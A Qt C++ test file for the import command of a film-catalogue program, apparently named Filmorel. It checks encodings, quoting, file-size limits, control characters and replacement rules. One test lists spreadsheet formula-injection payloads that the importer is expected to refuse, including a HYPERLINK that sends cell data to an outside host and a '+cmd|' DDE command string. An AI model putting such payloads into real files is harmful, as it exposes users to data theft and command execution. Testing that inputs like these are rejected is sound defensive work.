// The import as a script runs it: the real executable on a file, its report,
// its exit status and the films the table holds after.
#include <QProcess>
#include <QtTest>
#include <sys/stat.h>

#include "CliFixture.h"
#include "tests/support/Catalogue.h"
#include "tests/support/FileBytes.h"
#include "tests/support/SmallCatalogue.h"

namespace {

QString Quoted(QString value)
{
    return '"' + value.replace('"', "\"\"") + '"';
}

// "a" as another program may have left it: a poster, two lines of
// description, a category, a location and a loan, none of them the defaults.
const Film StoredA = {
    "a", "/affiches/a.jpg", "Un long résumé.\r\nSur deux lignes.", "Policier", "r1", "Screemer", "2", "paul"};

}   // namespace

class TestImport : public QObject
{
    Q_OBJECT

private slots:
    void exportThenReplaceChangesNothing();
    void replacedFilmKeepsWhatTheFileDoesNotGive_data();
    void replacedFilmKeepsWhatTheFileDoesNotGive();
    void titleOfSeveralRecordsIsNotReplaced();
    void unclosedQuoteRefusesTheWholeFile_data();
    void unclosedQuoteRefusesTheWholeFile();
    void encodingIsDecidedForTheWholeFile_data();
    void encodingIsDecidedForTheWholeFile();
    void onlyRegularFilesOfBoundedSizeAreRead_data();
    void onlyRegularFilesOfBoundedSizeAreRead();
    void formulasAreRefused_data();
    void formulasAreRefused();
    void controlCharactersAreRefused_data();
    void controlCharactersAreRefused();
    void newFilmsAreStoredAsTheAddWindowStoresThem_data();
    void newFilmsAreStoredAsTheAddWindowStoresThem();
};

void TestImport::exportThenReplaceChangesNothing()
{
    // The export has neither descriptions nor posters: replacing from it
    // must not put the defaults in their place.
    CatalogueDir dir;
    {
        const std::unique_ptr<Table> table = dir.Open();
        AddFilm(*table, StoredA);
        AddFilm(*table, {"b", "/affiches/b.png", "Résumé de b.", "", "?", "DVD Rip", "4", ""});
    }
    const QStringList before = SortedFilms(dir.Path());
    QCOMPARE(Filmorel(dir.Path(), {"export", "films.xls"}).code, 0);
    const Outcome outcome = Filmorel(dir.Path(), {"import", "--replace", "films.xls"});
    QCOMPARE(outcome.err, QString());
    QCOMPARE(outcome.code, 0);
    QVERIFY2(outcome.out.contains("\n2 films importés (dont 2 remplacés)"), qPrintable(outcome.out));
    QCOMPARE(SortedFilms(dir.Path()), before);
}

void TestImport::replacedFilmKeepsWhatTheFileDoesNotGive_data()
{
    QTest::addColumn<QString>("csv");
    QTest::addColumn<QString>("after");   // "a" after its replacement

    QTest::newRow("only title, quality and description")
        << "Titre;Qualité;Description\na;4;Un autre résumé\n"
        << "a|/affiches/a.jpg|Un autre résumé|Policier|r1|Screemer|4|paul";
    QTest::newRow("empty cells: kept, but no category and at home")
        << "Titre;Qualité;Son/Image;Catégorie;Rangement;Description;Affiche;Prêté à\na;;;;;;;\n"
        << "a|/affiches/a.jpg|Un long résumé.\r\nSur deux lignes.||r1|Screemer|2|";
    QTest::newRow("every column given") << "Titre;Qualité;Son/Image;Catégorie;Rangement;Description;Affiche;Prêté à\n"
                                           "a;*;DVD Rip;western;r7;Court;affiches/b.jpg;jean\n"
                                        << "a|%1/affiches/b.jpg|Court|Western|r7|DVD Rip|1|jean";
}

void TestImport::replacedFilmKeepsWhatTheFileDoesNotGive()
{
    QFETCH(QString, csv);
    QFETCH(QString, after);
    CatalogueDir dir;
    {
        const std::unique_ptr<Table> table = dir.Open();
        AddFilm(*table, StoredA);
    }
    QVERIFY(QDir(dir.Path()).mkdir("affiches"));
    WriteFile(dir.File("affiches/b.jpg"), "JPEG");
    WriteFile(dir.File("films.csv"), csv.toUtf8());
    const Outcome outcome = Filmorel(dir.Path(), {"import", "--replace", "films.csv"});
    QCOMPARE(outcome.err, QString());
    QCOMPARE(outcome.code, 0);
    QCOMPARE(SortedFilms(dir.Path()), QStringList{after.arg(dir.Path())});
}

void TestImport::titleOfSeveralRecordsIsNotReplaced()
{
    // Another program wrote "x" twice; a deleted record before them counts
    // in the numbers, as the check counts records.
    CatalogueDir dir;
    {
        const std::unique_ptr<Table> table = dir.Open();
        AddFilm(*table, {"gone", "/g.jpg", "D", "", "?", "DVD Rip", "1", ""});
        AddFilm(*table, {"x", "/x1.jpg", "Premier", "", "?", "DVD Rip", "1", ""});
        AddFilm(*table, {"y", "/y.jpg", "D", "", "?", "DVD Rip", "1", ""});
        AddFilm(*table, {"x", "/x2.jpg", "Second", "", "?", "DVD Rip", "2", ""});
        table->First();
        table->Edit();
        table->Delete();
    }
    const QStringList before = SortedFilms(dir.Path());
    WriteFile(dir.File("films.csv"), "Titre;Qualité\nx;4\ny;3\n");
    const Outcome outcome = Filmorel(dir.Path(), {"import", "--replace", "films.csv"});
    QCOMPARE(outcome.code, 1);
    QCOMPARE(outcome.err + Refused(outcome),
             QStringLiteral("ligne 2 : le titre « x » est celui de 2 films du catalogue (fiches 2 et "
                            "4) : ligne refusée, rien n'est remplacé.\n"));
    QVERIFY2(outcome.out.contains("\n1 films importés (dont 1 remplacés)"), qPrintable(outcome.out));
    QCOMPARE(SortedFilms(dir.Path()), QStringList({before[0], before[1], "y|/y.jpg|D||?|DVD Rip|3|"}));
}

void TestImport::unclosedQuoteRefusesTheWholeFile_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("error");

    QTest::newRow("in the middle") << QByteArray("Titre,Qualité,Son/Image,Description\nb,1,DVD Rip,court\n"
                                                 "c,2,DVD Rip,\"ouvert\nd,3,DVD Rip,x\r\ne,3,DVD Rip,x\n")
                                   << "Ligne 3 : un guillemet ouvert à cette ligne n'est jamais fermé ; fichier "
                                      "refusé, rien n'est importé.\n";
    QTest::newRow("after a closed one over two lines")
        << QByteArray("Titre\t\"Qualité\"\tSon/Image\tDescription\nb\t1\tDVD Rip\t\"deux\r\nlignes\"\n"
                      "c\t2\tDVD Rip\t\"\"\"fin\"\"\n")
        << "Ligne 4 : un guillemet ouvert à cette ligne n'est jamais fermé ; fichier refusé, rien n'est importé.\n";
}

void TestImport::unclosedQuoteRefusesTheWholeFile()
{
    QFETCH(QByteArray, file);
    QFETCH(QString, error);
    CatalogueDir dir;
    WriteFile(dir.File("films.csv"), file);
    const QByteArray before = dir.Fingerprint();
    const Outcome outcome = Filmorel(dir.Path(), {"import", "films.csv"});
    QCOMPARE(outcome.code, 1);
    QCOMPARE(outcome.err, error);
    QCOMPARE(dir.Fingerprint(), before);
}

void TestImport::encodingIsDecidedForTheWholeFile_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("encoding");
    QTest::addColumn<QString>("refused");      // standard error
    QTest::addColumn<QStringList>("titles");   // in the table after

    const QByteArray head = "Titre;Qualit\xc3\xa9;Son/Image;Description\n";
    QTest::newRow("UTF-8 with one Windows-1252 line")
        << head + "\xc3\xa9t\xc3\xa9;1;DVD Rip;\nl'\xe9t\xe9 2;1;DVD Rip;\nno\xc3\xabl;2;DVD Rip;\n"
        << "UTF-8"
        << "ligne 3 : caractères illisibles en UTF-8.\n"
        << QStringList{"noël", "été"};
    QTest::newRow("UTF-8, a broken line inside a quoted description keeps the next lines")
        << head + "b;1;DVD Rip;\"ligne un\nligne \xe9 deux\"\nc;2;DVD Rip;\xc3\xa9t\xc3\xa9\n"
        << "UTF-8"
        << "ligne 2 : caractères illisibles en UTF-8 à la ligne 3.\n"
        << QStringList{"c"};
    QTest::newRow("refusals of reading and of checking in line order")
        << head + "b;bon;DVD Rip;\n\xe9t\xe9;1;DVD Rip;\nc;1;DVD Rip;x;y\nd;1;DVD Rip;\xc3\xa9\n"
        << "UTF-8"
        << "ligne 2 : qualité « bon » illisible (un nombre, une fraction comme 8/10 ou des étoiles)\nligne 3 : "
           "caractères illisibles en UTF-8.\n"
           "ligne 4 : valeur hors des colonnes de l'en-tête.\n"
        << QStringList{"d"};
    QTest::newRow("Windows-1252 with its own signs: ’ œ € …")
        << QByteArray("Titre;Qualit\xe9;Son/Image\nl\x92\x9cuvre \x80\x85;1;DVD Rip\n") << "Windows-1252" << QString()
        << QStringList{"l’œuvre €…"};
    QTest::newRow("Windows-1252 that forms one UTF-8 pair by chance")
        << QByteArray("Titre;Qualit\xe9;Son/Image\ncaf\xe9;1;DVD Rip\n\xc2\xa9 copie;2;DVD Rip\n") << "Windows-1252"
        << QString() << QStringList{"café", "â© copie"};
}

void TestImport::encodingIsDecidedForTheWholeFile()
{
    QFETCH(QByteArray, file);
    QFETCH(QString, encoding);
    QFETCH(QString, refused);
    QFETCH(QStringList, titles);
    CatalogueDir dir;
    WriteFile(dir.File("films.csv"), file);
    const Outcome outcome = Filmorel(dir.Path(), {"import", "films.csv"});
    QCOMPARE(outcome.err + Refused(outcome), refused);
    QCOMPARE(outcome.code, refused.isEmpty() ? 0 : 1);
    QVERIFY2(outcome.out.contains("fichier lu en " + encoding + "."), qPrintable(outcome.out));
    QStringList seen;
    for (const Film &film : ReadAllFilms(dir.Path()))
        seen << film.title;
    seen.sort();
    QCOMPARE(seen, titles);
}

void TestImport::onlyRegularFilesOfBoundedSizeAreRead_data()
{
    QTest::addColumn<QString>("file");   // "%1" is the scratch folder
    QTest::addColumn<QString>("error");

    QTest::newRow("endless device") << "/dev/zero"
                                    << "« /dev/zero » n'est pas un fichier ordinaire.\n";
    QTest::newRow("FIFO without a writer") << "%1/tube"
                                           << "« %1/tube » n'est pas un fichier ordinaire.\n";
    QTest::newRow("folder") << "%1/image"
                            << "« %1/image » est un dossier, pas un fichier.\n";
    QTest::newRow("above the limit") << "%1/immense.csv"
                                     << "Le fichier à importer « %1/immense.csv » est trop grand (257 Mo ; au "
                                        "plus 256 Mo)\n";
}

void TestImport::onlyRegularFilesOfBoundedSizeAreRead()
{
    QFETCH(QString, file);
    QFETCH(QString, error);
    CatalogueDir dir;
    QVERIFY(QDir(dir.Path()).mkdir("image"));
    QCOMPARE(::mkfifo(QFile::encodeName(dir.File("tube")).constData(), 0600), 0);
    {
        // Sparse: the size is refused before a byte is read.
        QFile huge(dir.File("immense.csv"));
        QVERIFY(huge.open(QIODevice::WriteOnly));
        QVERIFY(huge.write("Titre\n") == 6);
        QVERIFY(huge.resize(qint64(257) << 20));
    }
    const QByteArray before = dir.Fingerprint();
    const Outcome outcome = Filmorel(dir.Path(), {"import", file.replace("%1", dir.Path())});
    QCOMPARE(outcome.err, error.replace("%1", dir.Path()));
    QCOMPARE(outcome.code, 1);
    QCOMPARE(dir.Fingerprint(), before);
}

void TestImport::formulasAreRefused_data()
{
    QTest::addColumn<QString>("column");   // of the file
    QTest::addColumn<QString>("value");
    QTest::addColumn<bool>("refused");

    // A spreadsheet would run these.
    QTest::newRow("link that sends a cell away") << "Titre"
                                                 << "=HYPERLINK(\"http://exemple.fr/?\"&A2;\"Cliquez\")" << true;
    QTest::newRow("equals sign, whatever follows") << "Titre"
                                                   << "= la vie est belle" << true;
    QTest::newRow("blanks before the equals sign") << "Titre"
                                                   << "  =1+1" << true;
    QTest::newRow("command through another program") << "Titre"
                                                     << "+cmd|' /C calc'!A0" << true;
    QTest::newRow("at sign and a function") << "Titre"
                                            << "@SUM(1)" << true;
    QTest::newRow("minus and a sum") << "Titre"
                                     << "-2+3" << true;
    QTest::newRow("location") << "Rangement"
                              << "-A1&A2" << true;
    QTest::newRow("loan") << "Prêté à"
                          << "@A1*2" << true;
    QTest::newRow("description") << "Description"
                                 << "=HYPERLINK(\"http://exemple.fr\")\nSuite du résumé." << true;
    QTest::newRow("description after a line break") << "Description"
                                                    << "\n=1+1" << true;
    // Titles that only begin like one.
    QTest::newRow("number of degrees") << "Titre"
                                       << "-30 degrés" << false;
    QTest::newRow("plus one") << "Titre"
                              << "+1" << false;
    QTest::newRow("at home") << "Titre"
                             << "@home" << false;
    QTest::newRow("dash and a blank") << "Titre"
                                      << "- l'été, à 2,5 km" << false;
    QTest::newRow("signs inside") << "Titre"
                                  << "a=b+c" << false;
    QTest::newRow("description as a list") << "Description"
                                           << "- des acteurs connus, un réalisateur" << false;
}

void TestImport::formulasAreRefused()
{
    QFETCH(QString, column);
    QFETCH(QString, value);
    QFETCH(bool, refused);
    CatalogueDir dir;
    QMap<QString, QString> row = {{"Titre", "t"}, {"Qualité", "1"}, {"Son/Image", "DVD Rip"}};
    row[column] = value;
    // Quoted, for the values with quotes and line breaks.
    QStringList cells;
    for (const QString &v : row.values())
        cells << Quoted(v);
    WriteFile(dir.File("films.tsv"), (QStringList(row.keys()).join('\t') + '\n' + cells.join('\t') + '\n').toUtf8());

    const Outcome outcome = Filmorel(dir.Path(), {"import", "films.tsv"});
    if (refused) {
        QCOMPARE(outcome.code, 1);
        const QString said = outcome.err + Refused(outcome);
        QVERIFY2(said.startsWith("ligne 2 : la valeur « ")
                     && said.contains("serait prise pour une formule par un tableur"),
                 qPrintable(said));
        QCOMPARE(ReadAllFilms(dir.Path()).size(), 0);
    } else {
        QCOMPARE(outcome.err, QString());
        QCOMPARE(outcome.code, 0);
        const QList<Film> films = ReadAllFilms(dir.Path());
        QCOMPARE(films.size(), 1);
        QVERIFY(films[0].Values().contains(value));
    }
}

void TestImport::controlCharactersAreRefused_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("error");

    const QByteArray head = "Titre;Qualit\xc3\xa9;Son/Image;Rangement;Description\n";
    QTest::newRow("DEL in a title") << head + "a\x7f;1;DVD Rip;;\n"
                                    << "ligne 2 : caractère de contrôle dans la colonne Film.\n";
    QTest::newRow("C1 in a description") << head + "a;1;DVD Rip;;fin\xc2\x85suite\n"
                                         << "ligne 2 : caractère de contrôle dans la colonne Descrip.\n";
    QTest::newRow("C1 in a location") << head + "a;1;DVD Rip;r\xc2\x9f;\n"
                                      << "ligne 2 : caractère de contrôle dans la colonne Ranger.\n";
    QTest::newRow("Windows-1252 byte with no sign")
        << QByteArray("Titre;Qualit\xe9;Son/Image\nr\xe9sum\x81;1;DVD Rip\n")
        << "ligne 2 : caractère de contrôle dans la colonne Film.\n";
}

void TestImport::controlCharactersAreRefused()
{
    QFETCH(QByteArray, file);
    QFETCH(QString, error);
    CatalogueDir dir;
    WriteFile(dir.File("films.csv"), file);
    const Outcome outcome = Filmorel(dir.Path(), {"import", "films.csv"});
    QCOMPARE(outcome.err + Refused(outcome), error);
    QCOMPARE(outcome.code, 1);
    QCOMPARE(ReadAllFilms(dir.Path()).size(), 0);
}

void TestImport::newFilmsAreStoredAsTheAddWindowStoresThem_data()
{
    QTest::addColumn<QString>("csv");
    QTest::addColumn<QString>("film");   // "%1" is the scratch folder

    QTest::newRow("defaults for what the file does not give")
        << "Titre;Qualité;Son/Image\nb;1;DVD Rip\n"
        << "b|%1/image/logo.jpg|" + NoDescription + "||?|DVD Rip|1|";
    QTest::newRow("description composed, with CR LF line ends")
        << QString::fromUtf8("Titre;Qualité;Son/Image;Description\nb;2;Screemer;\"e\u0301te\u0301\nhiver\"\n")
        << "b|%1/image/logo.jpg|été\r\nhiver||?|Screemer|2|";
    QTest::newRow("quality with a blank before it") << "Titre;Qualité;Son/Image\nb; 3;dvd rip\n"
                                                    << "b|%1/image/logo.jpg|" + NoDescription + "||?|DVD Rip|3|";
}

void TestImport::newFilmsAreStoredAsTheAddWindowStoresThem()
{
    QFETCH(QString, csv);
    QFETCH(QString, film);
    CatalogueDir dir;
    WriteFile(dir.File("films.csv"), csv.toUtf8());
    const Outcome outcome = Filmorel(dir.Path(), {"import", "films.csv"});
    QCOMPARE(outcome.err, QString());
    QCOMPARE(outcome.code, 0);
    QCOMPARE(SortedFilms(dir.Path()), QStringList{film.arg(dir.Path())});
}

QTEST_GUILESS_MAIN(TestImport)
#include "tst_import.moc"
